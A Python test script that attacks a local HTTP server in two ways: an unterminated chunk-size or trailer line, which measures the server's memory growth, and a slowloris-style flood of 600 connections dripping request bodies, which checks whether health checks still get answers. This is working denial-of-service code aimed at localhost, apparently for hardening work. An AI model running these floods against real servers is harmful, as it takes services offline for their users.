"""Attacks on the HTTP server's framing and connection cap, with figures.

  hostile_http.py longline PORT PID PATH ext|trailer BYTES
      a chunked request whose chunk-size line ("1;" then BYTES of "a") or
      trailer line never ends; prints the server's peak resident growth
      (VmHWM after resetting it) and its answer
  hostile_http.py slowbody PORT PATH [CONNECTIONS [REOPEN]]
      CONNECTIONS (600) connections drip a byte every 2 s into
      200,000-byte bodies on PATH, each reopened REOPEN seconds (1) after
      the server closes it; after 5 s, 20 POST /api/v1/data/isalive, one a
      second, each on a new connection with a 2 s time-out; prints how many
      were answered 200
"""
import selectors
import socket
import sys
import threading
import time


def status_kib(pid, name):
    with open(f"/proc/{pid}/status") as f:
        for line in f:
            if line.startswith(name):
                return int(line.split()[1])
    return -1


def longline(port, pid, path, kind, total):
    with open(f"/proc/{pid}/clear_refs", "w") as f:
        f.write("5")
    before = status_kib(pid, "VmRSS")
    s = socket.create_connection(("127.0.0.1", port))
    head = f"POST {path} HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n".encode()
    s.sendall(head + (b"1;" if kind == "ext" else b"0\r\nX-T: "))
    piece = b"a" * (1 << 20)
    sent, outcome, start = 0, "all sent", time.time()
    try:
        while sent < total:
            s.sendall(piece)
            sent += len(piece)
    except OSError as e:
        outcome = type(e).__name__
    time.sleep(0.5)
    grown = (status_kib(pid, "VmHWM") - before) >> 10
    s.settimeout(2)
    try:
        answer = s.recv(200).split(b"\r\n")[0].decode() or "closed"
    except OSError as e:
        answer = f"none ({type(e).__name__})"
    print(f"{kind} line on {path}: sent {sent >> 20} MiB in {time.time() - start:.1f} s "
          f"({outcome}); peak resident +{grown} MiB; answer: {answer}")


def slowbody(port, path, n, reopen):
    head = f"POST {path} HTTP/1.1\r\nHost: x\r\nContent-Length: 200000\r\n\r\n".encode()
    stop = threading.Event()
    counts = {"opened": 0, "closed": 0}

    def attack():
        sel = selectors.DefaultSelector()
        socks, due, drip = [None] * n, [0.0] * n, [0.0] * n
        while not stop.is_set():
            now = time.time()
            for i in range(n):
                if socks[i] is None and now >= due[i]:
                    s = socket.socket()
                    s.setblocking(False)
                    try:
                        s.connect(("127.0.0.1", port))
                    except BlockingIOError:
                        pass
                    except OSError:
                        s.close()
                        due[i] = now + 0.1
                        continue
                    socks[i], drip[i] = s, -1
                    sel.register(s, selectors.EVENT_READ | selectors.EVENT_WRITE, i)
                    counts["opened"] += 1
            for key, events in sel.select(timeout=0.05):
                i = key.data
                s, dead = socks[i], False
                if events & selectors.EVENT_READ:
                    try:
                        dead = not s.recv(65536)
                    except (BlockingIOError, InterruptedError):
                        pass
                    except OSError:
                        dead = True
                if not dead and events & selectors.EVENT_WRITE and drip[i] == -1:
                    try:
                        s.send(head)
                        drip[i] = time.time() + 2
                        sel.modify(s, selectors.EVENT_READ, i)
                    except (BlockingIOError, InterruptedError):
                        pass
                    except OSError:
                        dead = True
                if dead:
                    sel.unregister(s)
                    s.close()
                    socks[i] = None
                    counts["closed"] += 1
                    due[i] = time.time() + reopen
            now = time.time()
            for i in range(n):
                if socks[i] is not None and 0 < drip[i] <= now:
                    try:
                        socks[i].send(b"x")
                    except OSError:
                        pass
                    drip[i] = now + 2

    attacker = threading.Thread(target=attack)
    attacker.start()
    time.sleep(5)
    answers = {}
    for _ in range(20):
        start = time.time()
        try:
            c = socket.create_connection(("127.0.0.1", port), timeout=2)
            c.sendall(b"POST /api/v1/data/isalive HTTP/1.1\r\nHost: x\r\nContent-Length: 0\r\n\r\n")
            data = c.recv(4096)
            c.close()
            status = data.split(b" ")[1].decode() if data else "closed"
        except OSError as e:
            status = type(e).__name__
        answers[status] = answers.get(status, 0) + 1
        time.sleep(max(0.0, 1 - (time.time() - start)))
    stop.set()
    attacker.join()
    print(f"{n} dripping bodies on {path}, reopened after {reopen} s: "
          f"{answers.get('200', 0)}/20 answered 200 {answers}; "
          f"{counts['opened']} attacking connections opened, {counts['closed']} closed by the server")


if __name__ == "__main__":
    args = sys.argv[1:]
    if args[:1] == ["longline"] and len(args) == 6:
        longline(int(args[1]), args[2], args[3], args[4], int(args[5]))
    elif args[:1] == ["slowbody"] and 3 <= len(args) <= 5:
        slowbody(int(args[1]), args[2], int(args[3]) if len(args) > 3 else 600,
                 float(args[4]) if len(args) > 4 else 1.0)
    else:
        sys.exit(__doc__)
